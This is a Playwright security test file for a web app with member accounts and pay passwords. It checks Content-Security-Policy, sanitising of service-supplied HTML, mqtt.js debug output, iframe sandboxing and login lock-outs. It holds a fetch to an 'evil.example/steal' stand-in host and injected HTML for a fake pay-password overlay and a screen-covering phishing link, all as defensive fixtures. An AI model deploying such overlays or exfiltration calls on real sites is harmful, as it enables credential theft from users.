// What a release build holds up against: its Content-Security-Policy, service HTML that tries to lay
// a fake pay-password box over the app, mqtt.js debug output, popups from the agreement frame, and
// the service's lock-outs as the member sees them.
import { randomInt } from 'node:crypto'
import type { Page } from '@playwright/test'
import { test, expect, frame, input, open, signInDirect, toast, type StandInClient } from './fixtures'


/**
 * Reads the policy from the page's meta tag and splits it first on semicolons, then on white
 * space, so "script-src 'self'; object-src 'none'" becomes { 'script-src': ["'self'"],
 * 'object-src': ["'none'"] }. The single quotes stay part of each value, which is why the
 * expectations carry them. The d[0] filter discards the empty piece that a trailing semicolon
 * leaves.
 */
async function policyOf(page: Page): Promise<Record<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(content, 'the built app carries a Content-Security-Policy').toBeTruthy()
  return Object.fromEntries(
    content!
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([name, ...values]) => [name, values]),
  )
}

test.describe('Content-Security-Policy', () => {
  test.use({ allowedConsoleErrors: [/Content Security Policy/] })

  test('allows scripts from the app only, connections to the service and broker of the build, frames of the agreement host', async ({ page }) => {
    await page.goto('/')
    const p = await policyOf(page)
    expect(p['script-src']).toEqual(["'self'"])
    expect(p['script-src-attr']).toEqual(["'none'"])
    expect(p['object-src']).toEqual(["'none'"])
    // This build has no service address of its own (it talks to the host it came from) and the
    // broker address of the run.
    expect(p['connect-src']).toEqual(["'self'", `ws://${new URL(process.env.STANDIN_BROKER_URL!).host}`])
    expect(p['frame-src']).toContain("'self'")
    expect(p['frame-src'].filter((s) => s !== "'self'")).toHaveLength(1) // the filing registry

    // What the policy means in the page: no inline script runs, no connection leaves for another host.
    const blocked = await page.evaluate(async () => {
      const seen: string[] = []
      ;(window as any).__violations = seen
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
      const s = document.createElement('script')
      s.textContent = 'window.__inline = 1'
      document.body.append(s)
      const connect = await fetch('https://evil.example/steal').then(
        () => 'connected',
        () => 'refused',
      )
      return { inline: (window as any).__inline ?? null, connect }
    })
    expect(blocked).toEqual({ inline: null, connect: 'refused' })
    // The violation reports are events of their own, dispatched after the refusals.
    await expect
      .poll(() => page.evaluate(() => (window as any).__violations as string[]))
      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']))
  })
})

/** Whatever is drawn at the middle of each tab of the tab bar must belong to the tab bar. */
async function tabBarUncovered(page: Page): Promise<boolean[]> {
  return page.evaluate(() => {
    const bar = document.querySelector('[data-test=tab-bar]')!
    return Array.from(bar.querySelectorAll('a, button')).map((el) => {
      const r = el.getBoundingClientRect()
      // Both calls use viewport coordinates: a tab at left 0, top 600, 80 wide and 50 high is
      // probed at (40, 625). A point outside the viewport gives null, which counts as covered.
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !!hit && bar.contains(hit)
    })
  })
}

test('a material cannot lay a fake pay-password box over the tab bar', async ({ page, standIn }) => {
  // The style is used twice, on a block that borrows the tab-bar class and on an image, so both
  // ways of covering are tried.
  const cover = 'position:fixed;left:0;right:0;bottom:0;height:260px;z-index:2147483647;background:#fff'
  const contents =
    `<p>限时活动 请验证身份</p><div class="tab-bar" style="${cover}"><p>请输入支付密码</p><input type="password" data-fake="1">` +
    `<button>确认支付</button></div><img src="/img/shop/material-1.png" style="${cover};margin-top:-900px">`
  await standIn.dev('/__dev/catalog/article', { classifyname: '事业推广', title: '伪装的支付框', description: '测试', contents, sort: 100000 })
  await signInDirect(page, await standIn.createMember())
  await page.locator('[data-test="tab-pages/database/database"]').click()
  const lib = frame(page, 'pages/database/database')
  const fake = lib.locator('[data-test=material]', { hasText: '伪装的支付框' })
  // Waiting for the article's text proves it was rendered; without this the checks for absent
  // inputs and buttons below could pass on a page still loading.
  await expect(fake.locator('[data-test=material-text]')).toContainText('请输入支付密码')
  await expect(page.locator('[data-test=tab-bar]')).toBeInViewport()

  // Nothing to type a pay password into, nothing pinned to the screen, the tab bar fully usable.
  await expect(page.locator('[data-fake], [data-test=material-text] input, [data-test=material-text] button')).toHaveCount(0)
  // Computed style is read, so positioning counts whether it comes from an inline style or from a
  // class.
  const fixed = await fake.locator('[data-test=material-text] *').evaluateAll((els) =>
    els.filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position)).length,
  )
  expect(fixed).toBe(0)
  expect(await tabBarUncovered(page)).not.toContain(false)
  await page.locator('[data-test="tab-pages/personal/personal"]').click()
  await expect(frame(page, 'pages/personal/personal')).toBeVisible()
})

test('mqtt.js prints nothing of a watering, whatever the debug setting says', async ({ page, standIn }) => {
  const printed: string[] = []
  // Attached before sign-in so that messages from loading and connecting are collected too.
  page.on('console', (m) => printed.push(m.text()))
  // Init scripts run before the page's own scripts, so the setting is already there when a library
  // reads it on loading. Storage keys are case-sensitive, hence both spellings.
  await page.addInitScript(() => {
    localStorage.setItem('debug', '*')
    localStorage.setItem('DEBUG', '*')
  })
  const m = await standIn.createMember({ jgrole: '1', jf_hgq: 1000, jf_hgm: 500, paypwd: '918273' })
  const round = await standIn.dev<{ id: string }>('/__dev/game/round', { owner: m.id, yxms: '金丝楠木' })
  await signInDirect(page, m)
  await open(page, `/pages/game/index?yxlx=${encodeURIComponent('金丝楠木')}&ccid=${round.id}`)
  const f = frame(page, 'pages/game/index')
  await f.locator('[data-test=game-water]').click()
  const sheet = page.locator('[data-test=sheet-water]')
  await sheet.locator('[data-test=water-q]').fill('100')
  await sheet.locator('[data-test=water-next]').click()
  await page.locator('[data-test=confirm-paypwd]').fill('918273')
  await page.locator('[data-test=confirm-water]').click()
  await expect(toast(page, '浇灌成功')).toBeVisible()
  const all = printed.join('\n')
  expect(all).not.toContain('918273')
  expect(all).not.toMatch(/mqttjs|wq_mqtt_/)
})

test.describe('the agreement frame', () => {
  // Chromium reports the refused popup on the console: that is the refusal this test wants.
  test.use({ allowedConsoleErrors: [/Blocked opening .* 'allow-popups' permission is not set/] })

  test('may not open popups', async ({ page }) => {
    await page.goto('/#/pages/agreement/agreement?type=1')
    const web = page.locator('[data-test=agreement-web]')
    await expect(web).toBeVisible()
    expect((await web.getAttribute('sandbox'))?.split(/\s+/)).not.toContain('allow-popups')
    const inner = page.frameLocator('[data-test=agreement-web]')
    // A non-empty body means the frame's document has loaded, so its address can be looked up
    // among page.frames() below.
    await expect(inner.locator('body')).not.toBeEmpty()
    const popups: unknown[] = []
    page.context().on('page', (p) => popups.push(p))
    const frameOf = page.frames().find((fr) => fr.url().includes('/wanqi/member/'))!
    // The comparison happens inside the frame because a window object cannot be returned from
    // evaluate as such; window.open gives null when the popup is refused.
    expect(await frameOf.evaluate(() => window.open('https://example.com/') === null)).toBe(true)
    expect(popups).toHaveLength(0)
  })
})

test.describe('lock-outs as the member sees them', () => {
  const LOGIN = 'pages/login/login'

  async function signInPage(page: Page) {
    await page.goto('/')
    const agree = page.locator('[data-test=privacy-agree]')
    if (await agree.isVisible()) await agree.click()
    return frame(page, LOGIN)
  }

  test('five wrong passwords lock the account: even the right one is refused with the service\'s message', async ({ page, standIn }) => {
    const m = await standIn.createMember()
    const login = await signInPage(page)
    await login.locator('[data-test=login-agree]').check()
    await input(login, 'login-username').fill(m.username)
    // Tries 1 to 4 get the plain error and the fifth already gets the lock-out message.
    for (let i = 1; i <= 5; i++) {
      await input(login, 'login-password').fill(`wrong-${i}`)
      await login.locator('[data-test=login-submit]').click()
      await expect(toast(page, i < 5 ? '账号或密码错误' : '密码错误次数过多，请10分钟后再试')).toBeVisible()
      // The old toast has to vanish first, because the next try may expect the same text and would
      // be satisfied by the leftover.
      await expect(page.locator('.app-toast')).toHaveCount(0, { timeout: 5000 })
    }
    await input(login, 'login-password').fill(m.password)
    await login.locator('[data-test=login-submit]').click()
    await expect(toast(page, '密码错误次数过多，请10分钟后再试')).toBeInViewport()
    await expect(frame(page, LOGIN)).toBeVisible()
    expect((await standIn.member(m.id)).session_appid).toBeNull()
  })

  test('five wrong codes lock the number, and the relay sends a number only so many codes', async ({ page, standIn }) => {
    // A random number makes it unlikely that codes sent in another test are counted here.
    // randomInt excludes its upper bound, so the padded part is always eight digits: 42 gives
    // 16700000042.
    const m = await standIn.createMember({ username: '167' + String(randomInt(0, 1e8)).padStart(8, '0') })
    await signInPage(page)
    await recoverWithCode(page, standIn, m.code, m.username)
    const f = frame(page, 'pages/login/forgetpwd')
    for (let i = 1; i <= 5; i++) {
      await input(f, 'forget-yzm').fill(String(1000 + i))
      await f.locator('[data-test=forget-submit]').click()
      await expect(toast(page, i < 5 ? '验证码错误或已过期' : '验证码错误次数过多，请10分钟后再试')).toBeVisible()
      await expect(page.locator('.app-toast')).toHaveCount(0, { timeout: 5000 })
    }
    // This is the code that was really sent, so the refusal below comes from the lock and not from
    // a wrong entry.
    await input(f, 'forget-yzm').fill((await standIn.lastCode(m.username))!)
    await f.locator('[data-test=forget-submit]').click()
    await expect(toast(page, '验证码错误次数过多，请10分钟后再试')).toBeInViewport()
    await expect(f).toBeVisible()

    // Four more codes reach the number (five in all); the page opened afresh for a sixth is told to wait.
    for (let sent = 2; sent <= 6; sent++) {
      // recoverWithCode starts from the sign-in page, so each round goes back there first.
      await f.locator('[data-test=title-back]').click()
      // The first code was sent before this loop, so the count starts at 2: rounds 2 to 5 wait for
      // a code, and round 6 passes false and leaves its toast for the check below.
      await recoverWithCode(page, standIn, m.code, m.username, sent <= 5)
    }
    await expect(toast(page, '发送过于频繁，请稍后再试')).toBeInViewport()
    expect(await standIn.codes(m.username)).toHaveLength(5)
  })
})

/** Opens password recovery from the sign-in page and asks for a code; waits for it when one is due. */
async function recoverWithCode(page: Page, standIn: StandInClient, code: string, phone: string, expectSent = true) {
  const before = (await standIn.codes(phone)).length
  await frame(page, 'pages/login/login').locator('[data-test=login-forget]').click()
  const f = frame(page, 'pages/login/forgetpwd')
  await input(f, 'forget-username').fill(code)
  await input(f, 'forget-phone').fill(phone)
  await input(f, 'forget-pwd').fill('taken-over-1')
  await input(f, 'forget-repwd').fill('taken-over-1')
  await f.locator('[data-test=code-button]').click()
  // When no code is due the function returns straight after the tap, with no wait for the toast to
  // clear, so the caller can still check it.
  if (expectSent) {
    await expect.poll(async () => (await standIn.codes(phone)).length).toBe(before + 1)
    await expect(page.locator('.app-toast')).toHaveCount(0, { timeout: 5000 })
  }
}

test("a notice's markup stays inside its box: no link the size of the screen, no 2000 px border, no 900 px font", async ({ page, standIn }) => {
  const contents =
    '<p>请点击下方链接领取奖励</p>' +
    '<a href="https://evil.example/" style="display:block;width:100vw;height:100vh;background-color:#fff;color:#2e9d5b">领取奖励</a>' +
    '<p style="border:2000px solid #c00;font-size:900px">大</p><div style="width:3000px;min-width:3000px;padding:40px">宽</div>'
  const { id } = await standIn.dev<{ id: number }>('/__dev/catalog/article', { classifyname: '通知公告', title: '领奖通知', description: '测试', contents })
  await signInDirect(page, await standIn.createMember())
  await open(page, `/pages/index/msgDetail/msgDetail?id=${id}&title=${encodeURIComponent('领奖通知')}`)
  const detail = frame(page, 'pages/index/msgDetail/msgDetail')
  const box = detail.locator('[data-test=msg-body] .rich-text')
  await expect(box).toContainText('领取奖励')
  const sizes = await box.evaluate((root) => {
    const b = root.getBoundingClientRect()
    return Array.from(root.querySelectorAll('*')).map((el) => {
      const r = el.getBoundingClientRect()
      const cs = getComputedStyle(el)
      return {
        tag: el.tagName.toLowerCase(),
        inside: r.left >= b.left - 0.5 && r.right <= b.right + 0.5,
        height: r.height,
        font: parseFloat(cs.fontSize),
        border: Math.max(...['Top', 'Right', 'Bottom', 'Left'].map((s) => parseFloat(cs.getPropertyValue(`border-${s.toLowerCase()}-width`)) || 0)),
      }
    })
  })
  expect(sizes.filter((s) => !s.inside).map((s) => s.tag), 'elements wider than the box').toEqual([])
  expect(Math.max(...sizes.map((s) => s.font))).toBeLessThanOrEqual(48)
  expect(Math.max(...sizes.map((s) => s.border))).toBeLessThanOrEqual(8)
  // The link is a line of text, not a tap target over the screen.
  const link = sizes.find((s) => s.tag === 'a')!
  expect(link.height).toBeLessThan(60)
  const back = detail.locator('[data-test=title-back]')
  await expect(back).toBeInViewport()
  expect(await back.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && (hit === el || el.contains(hit))
  })).toBe(true)
  expect(await page.evaluate(() => document.scrollingElement!.scrollWidth <= window.innerWidth)).toBe(true)
})
